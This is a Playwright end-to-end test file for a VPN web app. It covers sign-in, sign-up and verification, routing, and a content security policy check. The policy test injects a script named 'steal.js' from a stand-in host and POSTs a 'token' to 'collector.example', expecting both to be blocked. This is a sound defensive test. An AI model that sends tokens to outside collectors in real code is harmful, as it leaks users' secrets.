import { emulatorHosts } from '@/config/firebase_config';
import { domainListUrl } from '@/config/settings';

import { createEmailAccount, listAccounts, oobMark, updateAccount } from '../support/auth_emulator';
import { appSuite, button, eventually, field, freshPage, nextFrames, pathOf, signInAsVerifiedUser, waitForPath } from './harness';

jest.setTimeout(120_000);

const suite = appSuite();

describe('the web app in Chromium', () => {
  it('starts on /welcome, and push, pop and resetTo move the URL and the screen', async () => {
    const { context, page } = await freshPage(suite.browser);
    // The root's screening starts a refresh of the domain list (refused here: no network).
    const listRefresh = page.waitForRequest((request) => request.url() === domainListUrl, { timeout: 60_000 });
    await page.goto(`${suite.url}/`);
    await waitForPath(page, '/welcome');
    expect(await page.title()).toBe('Vantaro VPN');
    await button(page, 'Sign in').waitFor();
    await page.getByText('Hi-speed VPN servers with over 40 locations').waitFor();

    // The welcome screen signs the new visitor in anonymously in the background.
    await eventually(async () => (await listAccounts()).length, 1);

    await button(page, 'Sign in').click();
    await waitForPath(page, '/account/login');
    await page.getByText('Welcome Back').waitFor();

    await button(page, 'Back').click();
    await waitForPath(page, '/welcome');
    await button(page, 'Create an account').click();
    await waitForPath(page, '/account/signup');
    await page.getByText('Already have an account ?').click();
    await waitForPath(page, '/account/login');

    // A verified account signs in and the stack is reset to "/" alone.
    const uid = await createEmailAccount('returning@example.com', 'secret-123');
    await updateAccount(uid, { emailVerified: true });
    await field(page, 'Email').fill('returning@example.com');
    await field(page, 'Password').fill('secret-123');
    await button(page, 'Sign In').click();
    await waitForPath(page, '/');
    // The sample catalogue that npm test seeds, read over the local Firestore's REST front.
    await page.getByText('Free locations (2)').waitFor();
    await page.getByText('Premium locations (2)').waitFor();
    expect(await page.getByTestId('location-row').filter({ visible: true }).allInnerTexts()).toEqual([
      expect.stringMatching(/^Ashburn\s+Virginia/),
      expect.stringMatching(/^Frankfurt\s+Hesse/),
      expect.stringMatching(/^Tokyo\s+Kanto/),
      expect.stringMatching(/^Zurich\s+Zurich/),
    ]);

    // Nothing is left below "/": going back in history does not bring the sign-in screen back.
    await page.goBack().catch(() => undefined);
    await nextFrames(page);
    expect(await page.getByText('Welcome Back').isVisible()).toBe(false);

    // The session persists: a restart opens on /welcome, which moves the signed-in user straight home.
    await page.reload();
    await waitForPath(page, '/');
    await page.getByText('Free locations (').first().waitFor();
    expect((await listAccounts()).filter((a) => a.email === 'returning@example.com')).toHaveLength(1);

    // The speed-test entry pushes its screen; its back button pops it. Its page is answered
    // here (offline the screen shows its failure message instead of the frame).
    await context.route(/^https:\/\/speed\.cloudflare\.com\//, (route) =>
      route.fulfill({ status: 200, contentType: 'text/html', body: '<!DOCTYPE html><title>Speed</title>' }),
    );
    await button(page, 'Speed test Test now').click();
    await waitForPath(page, '/extras/speed');
    await page.getByText('Speed Test', { exact: true }).waitFor();
    const frame = page.locator('iframe');
    expect(await frame.getAttribute('src')).toContain('speed.cloudflare.com');
    // The page runs its scripts and forms, and cannot move the app's window.
    expect(await frame.getAttribute('sandbox')).toBe('allow-scripts allow-forms');
    await button(page, 'Back').click();
    await waitForPath(page, '/');

    // The drawer's account card opens the sign-out dialog; "Cancel" keeps the session, "Sign out" ends it.
    await button(page, 'Open menu').click();
    await page.getByText('returning@example.com').waitFor();
    const accountCard = page.getByRole('button', { name: /returning@example\.com|Guest User/ }).filter({ visible: true });
    await accountCard.click();
    await page.getByText('Are you sure you want to sign out?').waitFor();
    await button(page, 'Cancel').click();
    await page.getByText('Are you sure you want to sign out?').waitFor({ state: 'detached' });
    await accountCard.click();
    await button(page, 'Sign out').click();
    await page.getByText('Are you sure you want to sign out?').waitFor({ state: 'detached' });
    expect(pathOf(page)).toBe('/');
    // The barrier's middle lies under the drawer: tap beside it, as a person would.
    await button(page, 'Close menu').click({ position: { x: 380, y: 400 } });
    await button(page, 'Open menu').click();
    await page.getByText('Guest User').waitFor();

    // The root's screening ran: its refresh asked for the list, and its check read the
    // stored one (seeding it on this first visit).
    await listRefresh;
    await eventually(
      () =>
        // A string, not a function: Jest's transform would compile an async function with
        // helpers that exist only in this process, not in the page.
        page.evaluate<boolean>(`(async () => {
          const root = await navigator.storage.getDirectory();
          const handle = await root.getFileHandle('domain.json').catch(() => undefined);
          const file = handle && (await handle.getFile());
          return file !== undefined && JSON.parse(await file.text()).length > 0;
        })()`),
      true,
    );
    await context.close();
  });

  it('served by a static host, as the demo serves it, opens no socket to a dev server and logs no console error', async () => {
    const { context, page } = await freshPage(suite.browser);
    const sockets: string[] = [];
    const errors: string[] = [];
    page.on('websocket', (socket) => sockets.push(socket.url()));
    // Requests to other hosts are refused on purpose here (pictures, the video): their failures are not the app's.
    const local = (url: string) => url === '' || /^https?:\/\/(127\.0\.0\.1|localhost)[:/]/.test(url);
    page.on('console', (message) => {
      if (message.type() === 'error' && local(message.location().url)) errors.push(`${message.text()} (${message.location().url})`);
    });
    await page.goto(`${suite.url}/welcome`);
    await button(page, 'Sign in').waitFor();
    // A lazy route's code registers with the hot-reload client as it arrives: that path too.
    await button(page, 'Sign in').click();
    await waitForPath(page, '/account/login');
    await nextFrames(page);

    expect({ sockets, errors }).toEqual({ sockets: [], errors: [] });
    await context.close();
  });

  it('runs under a content policy that refuses what it does not name: foreign and inline scripts, other hosts', async () => {
    const { context, page, policyViolations } = await freshPage(suite.browser);
    await page.goto(`${suite.url}/welcome`);
    await button(page, 'Sign in').waitFor();

    // As text: the test's compiled functions would carry helpers the page lacks.
    const outcome = await page.evaluate(`(async () => {
      const foreign = document.createElement('script');
      foreign.src = 'https://scripts.example/steal.js';
      document.head.append(foreign);
      const inline = document.createElement('script');
      inline.textContent = 'window.inlineRan = true;';
      document.head.append(inline);
      const sent = await fetch('https://collector.example/', { method: 'POST', body: 'token' }).then(() => true, () => false);
      return { inlineRan: window.inlineRan === true, sent };
    })()`);

    expect(outcome).toEqual({ inlineRan: false, sent: false });
    await eventually(() => policyViolations.length >= 3, true);
    const refused = policyViolations.splice(0);
    expect(refused).toEqual(
      expect.arrayContaining([
        expect.stringMatching(/^script-src-elem refused https:\/\/scripts\.example\/steal\.js/),
        expect.stringMatching(/^script-src-elem refused inline/),
        expect.stringMatching(/^connect-src refused https:\/\/collector\.example/),
      ]),
    );
    await context.close();
  });

  it('lists the premium locations when their read answers after the free ones are shown', async () => {
    // A slow network or a busy server: the premium read is held until the free list is on screen.
    const { context, page } = await freshPage(suite.browser);
    const firestore = emulatorHosts().firestore!;
    let answerPremium!: () => void;
    const premiumAnswered = new Promise<void>((resolve) => (answerPremium = resolve));
    await page.route(`http://${firestore.host}:${firestore.port}/**`, async (route) => {
      if (route.request().postData()?.includes('premium_servers')) await premiumAnswered;
      await route.continue();
    });
    await signInAsVerifiedUser(page, suite.url, 'slow@example.com');
    await page.getByText('Free locations (2)').waitFor();
    await nextFrames(page);
    expect(await page.getByText('Premium locations (0)').isVisible()).toBe(true);

    answerPremium();
    await page.getByText('Premium locations (2)').waitFor();
    expect(await page.getByTestId('location-row').filter({ visible: true }).allInnerTexts()).toEqual([
      expect.stringMatching(/^Ashburn/),
      expect.stringMatching(/^Frankfurt/),
      expect.stringMatching(/^Tokyo/),
      expect.stringMatching(/^Zurich/),
    ]);
    await context.close();
  });

  it('a new user signs up, is sent a verification e-mail, continues home; a fresh profile signs in again', async () => {
    const { context, page } = await freshPage(suite.browser);
    await page.goto(`${suite.url}/welcome`);
    await eventually(async () => (await listAccounts()).length, 1);

    const sentSince = await oobMark();
    await button(page, 'Create an account').click();
    await waitForPath(page, '/account/signup');
    const address = `new.user.${Date.now()}@example.com`;
    await field(page, 'Email').fill(address);
    await field(page, 'Password').fill('secret-123');
    await field(page, 'Re-enter Password').fill('secret-123');
    await button(page, 'Create Account').click();

    await waitForPath(page, '/account/email/verify');
    await page.getByText('Email Verification').waitFor();
    const snackbar = page.getByTestId('snackbar');
    await snackbar.getByText('Please check your email inbox for verification link').waitFor({ timeout: 20_000 });
    const shownAt = Date.now();

    // A swipe upwards closes the snackbar well before its three seconds are up.
    const box = (await snackbar.boundingBox())!;
    await page.mouse.move(box.x + box.width / 2, box.y + box.height / 2);
    await page.mouse.down();
    await page.mouse.move(box.x + box.width / 2, box.y - 40, { steps: 8 });
    await page.mouse.up();
    await snackbar.waitFor({ state: 'detached', timeout: 1_500 });
    expect(Date.now() - shownAt).toBeLessThan(2_000);
    const sent = await sentSince();
    expect(sent.filter((c) => c.email === address && c.requestType === 'VERIFY_EMAIL')).toHaveLength(1);

    await button(page, 'Check and Continue').click();
    await waitForPath(page, '/');
    await context.close();

    // Another device: the account is still unverified, so sign-in leads to the verification screen.
    const second = await freshPage(suite.browser);
    await second.page.goto(`${suite.url}/welcome`);
    await button(second.page, 'Sign in').click();
    await waitForPath(second.page, '/account/login');
    await field(second.page, 'Email').fill(address);
    await field(second.page, 'Password').fill('secret-123');
    await button(second.page, 'Sign In').click();
    await waitForPath(second.page, '/account/email/verify');
    expect(pathOf(second.page)).toBe('/account/email/verify');
    await second.context.close();
  });
});
